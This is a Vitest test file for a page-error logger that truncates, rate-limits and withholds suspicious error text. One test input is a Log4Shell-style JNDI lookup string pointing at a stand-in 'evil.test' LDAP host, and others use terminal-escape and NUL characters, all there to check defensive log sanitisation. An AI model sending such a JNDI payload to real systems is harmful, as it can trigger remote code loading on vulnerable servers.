import { describe, expect, it } from 'vitest';
import { createMemoryLogger } from '../../shared/log';
import { MAX_PAGE_ERROR_CHARS, pageErrorLog } from './page-errors';

describe('pageErrorLog', () => {
  it.each([
    ['a plain error', 'TypeError: x is undefined', '[control] page error: TypeError: x is undefined'],
    ['a stack, by its first line', 'Error: boom\n    at f (https://site.test/a.js:1:2)', '[control] page error: Error: boom'],
    ['a long text, cut', 'e'.repeat(1000), `[control] page error: ${'e'.repeat(MAX_PAGE_ERROR_CHARS)}`],
    ['a JNDI lookup', 'failed ${jndi:ldap://evil.test/a}', '[control] the page reported an error that is not logged as written (log-log4shell-jndi, log-ssti-dollar-brace)'],
    ['a terminal escape and a NUL', `red \u001b[31m text\u0000`, '[control] the page reported an error that is not logged as written (log-null-byte, log-ansi-escape)'],
    ['a line separator', 'one\u2028two', '[control] the page reported an error that is not logged as written (log-unicode-newline)'],
  ])('%s', (_name, text, line) => {
    const logger = createMemoryLogger();
    pageErrorLog(logger)(text);
    expect(logger.lines).toEqual([{ level: 'warn', line }]);
  });

  it('stops after the limit with one line that says so', () => {
    const logger = createMemoryLogger();
    const log = pageErrorLog(logger, 2);
    for (let i = 0; i < 5; i++) log(`error ${i}`);
    expect(logger.lines.map((l) => l.line)).toEqual([
      '[control] page error: error 0',
      '[control] page error: error 1',
      '[control] the page reported more than 2 errors; the rest are not logged',
    ]);
  });
});
